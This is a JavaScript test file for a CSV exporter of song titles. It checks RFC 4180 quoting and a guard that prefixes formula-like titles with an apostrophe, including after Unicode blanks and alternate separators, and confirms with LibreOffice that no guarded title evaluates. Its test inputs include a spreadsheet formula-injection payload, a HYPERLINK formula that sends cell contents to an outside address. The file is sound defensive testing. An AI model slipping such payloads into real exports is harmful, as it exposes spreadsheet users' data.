// csvText: the file a spreadsheet opens: UTF-8 with a byte order mark, RFC 4180 quoting, no
// cell that runs as a formula.
import assert from 'node:assert/strict';
import {test} from 'node:test';
import {csvText} from '../src/files/csv_file.js';
import {csvCells, csvImport, readWithLibreOffice, sheetCells, sofficeMissing, trimmingCsvImport} from './spreadsheet.mjs';

const rows = (text) => text.replace(/^\ufeffnumber,title\r\n/, '');

test('a byte order mark, the header, then a row per song with CRLF', () => {
  assert.equal(csvText([700001, 12], ['Moon River', '夜空ノムコウ']),
    '\ufeffnumber,title\r\n700001,Moon River\r\n12,夜空ノムコウ\r\n');
  assert.equal(csvText([], []), '\ufeffnumber,title\r\n');
  assert.equal(new TextEncoder().encode(csvText([], [])).subarray(0, 3).join(), '239,187,191');
});

test('the songs of `order`, in its order', () => {
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [2, 0])), '3,c\r\n1,a\r\n');
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [])), '');
});

test('fields are quoted as RFC 4180 asks', () => {
  const cases = [
    ['plain title', 'plain title'],
    ['Quizás, quizás', '"Quizás, quizás"'],
    ['say "hello"', '"say ""hello"""'],
    ['"', '""""'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['line\nfeed', '"line\nfeed"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['', ''],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});

test('a title that a spreadsheet would run as a formula starts with an apostrophe', () => {
  const cases = [
    ['=HYPERLINK("http://example.com/?"&A1,"click")', '"\'=HYPERLINK(""http://example.com/?""&A1,""click"")"'],
    ['=1+1', "'=1+1"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', '"\'\rcmd"'],
    ['a=1', 'a=1'], // only at the start
    ["'quoted'", "'quoted'"],
    ['1+1', '1+1'],
    ['Mr. =', 'Mr. ='],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});

test('blanks before the sign do not keep a title from the guard', () => {
  // Each blank, then a formula: the apostrophe comes first, before the blanks; and after a tab,
  // which starts a cell to a spreadsheet that splits at tabs.
  const blanks = [' ', '   ', '\u3000', '\u00a0', '\u2003', '\u202f', '\u205f', '\u1680', '\u2028', '\u0085', '\t', ' \t ',
    '\u200b', '\ufeff', '\u3000 \u00a0',
    // The zero widths from the first to the last (U+200B to U+200D), the word joiner, and the
    // Mongolian vowel separator, a blank until Unicode 6.3, which a trim may still take.
    '\u200c', '\u200d', '\u2060', '\u180e'];
  for (const blank of blanks) {
    for (const sign of ['=', '+', '-', '@']) {
      const title = `${blank}${sign}1+1`;
      const field = rows(csvText([1], [title])).slice(2, -2);
      assert.equal(field.replace(/^"|"$/g, ''), `'${title.replaceAll('\t', "\t'")}`, JSON.stringify(title));
    }
  }
  // Blanks before anything else stay as they are.
  for (const title of [' 1+1', '\u3000愛', ' a=1', '\u3000']) assert.equal(rows(csvText([1], [title])), `1,${title}\r\n`, title);
});

test('LibreOffice, trimming spaces and evaluating formulas, runs none of the titles', {skip: sofficeMissing || false}, () => {
  const titles = ['=1+1', ' =1+1', '  +1+1', '\u3000=1+1', '\t=1+1', '@SUM(1,1)', '-1+1', 'Moon River', '乾杯'];
  const text = csvText(titles.map((_, at) => 700001 + at), titles);
  const {'songs.csv': read} = readWithLibreOffice({'songs.csv': new TextEncoder().encode(text)}, {infilter: trimmingCsvImport});
  const [header, ...rows] = csvCells(read);
  assert.deepEqual(header, [{text: 'number'}, {text: 'title'}]);
  // Each guarded title is the text it was, with the guard (and trimmed); none became a number.
  const guarded = ["'=1+1", "' =1+1", "'  +1+1", "'\u3000=1+1", "'\t'=1+1", "'@SUM(1,1)", "'-1+1", 'Moon River', '乾杯'];
  assert.deepEqual(rows, guarded.map((title, at) => [{number: 700001 + at}, {text: title}]));
});

// Where a spreadsheet that splits at a semicolon or a tab (Excel in every locale whose list
// separator is ";", LibreOffice when asked), or at a comma without heeding quotes, starts a cell
// inside a title: each such cell is guarded as a title's start is.
const separatorCases = [
  ['a;=1+1', "a;'=1+1"],
  ['a; =1+1', "a;' =1+1"],
  ['a;\u3000+1', "a;'\u3000+1"],
  ['a;\u00a0\u200b-1', "a;'\u00a0\u200b-1"],
  ['a;@SUM(1)', "a;'@SUM(1)"],
  ['a,=1+1', '"a,\'=1+1"'],
  ['a, -1', '"a,\' -1"'],
  ['a\t=1+1', "a\t'=1+1"],
  ['a;\tb', "a;'\tb"],
  ['a;;=1+1', "a;;'=1+1"],
  ['=1;=2', "'=1;'=2"],
  ['\t=1', "'\t'=1"],
  // A quote that opens a cell is quoting to a spreadsheet, which takes it off.
  ['a;"=1+1"', '"a;\'""=1+1"""'],
  ['a; ""+1', '"a;\' """"+1"'],
  ['"=1+1"', '"\'""=1+1"""'],
  // Line breaks start a row to a spreadsheet that does not see the field as quoted.
  ['line\n=1+1', '"line\n\'=1+1"'],
  ['line\r@SUM(1)', '"line\r\'@SUM(1)"'],
];

test('a formula that another separator would start inside a title gets an apostrophe where its cell starts', () => {
  for (const [title, field] of separatorCases) {
    assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, JSON.stringify(title));
  }
});

test('a title with separators but no formula after them is written as it was', () => {
  const titles = ['Moon River; part 2', 'a;b', 'a; b', 'rock, paper; scissors', 'a\tb', 'a;1+1', 'x;', ';', 'a; 7', 'a -1',
    'a;\'=1', 'say "hi"; "bye"', 'a;(=1)', 'Mr. =', 'a = b; c'];
  for (const title of titles) {
    const field = /[",\r\n]/.test(title) ? `"${title.replaceAll('"', '""')}"` : title;
    assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, JSON.stringify(title));
  }
});

test('LibreOffice at any separator, trimming spaces or not, evaluating formulas, runs none of the titles', {skip: sofficeMissing || false}, () => {
  const titles = ['=1+1', ' =1+1', '\u3000@SUM(1;1)', ...separatorCases.map(([title]) => title), 'a, b; c\t=1+1',
    'x;\u2003+1+1', 'Moon River; part 2', '乾杯;=1+1'];
  const guarded = new TextEncoder().encode(csvText(titles.map((_, at) => 700001 + at), titles));
  // The same titles written without the guard, each after its number and a comma: what the
  // spreadsheet makes of them shows that it runs what the guard keeps from it.
  const unguarded = new TextEncoder().encode(titles.map((title, at) => `${700001 + at},${title}\r\n`).join(''));
  const separators = [['comma', '44'], ['semicolon', '59'], ['tab', '9'], ['all three', '44/59/9']];
  for (const [separator, codes] of separators) {
    for (const trim of [false, true]) {
      const read = sheetCells({'guarded.csv': guarded, 'unguarded.csv': unguarded}, {infilter: csvImport(codes, {trim})});
      const formulas = (name) => read[name].flatMap((row, at) =>
        row.filter((cell) => cell.formula).map((cell) => `row ${at + 1}: ${cell.formula}`));
      const how = `${separator}, ${trim ? 'trimming spaces' : 'keeping spaces'}`;
      assert.deepEqual(formulas('guarded.csv'), [], how);
      assert.ok(formulas('unguarded.csv').length > 0, `${how}: no formula even unguarded`);
    }
  }
});
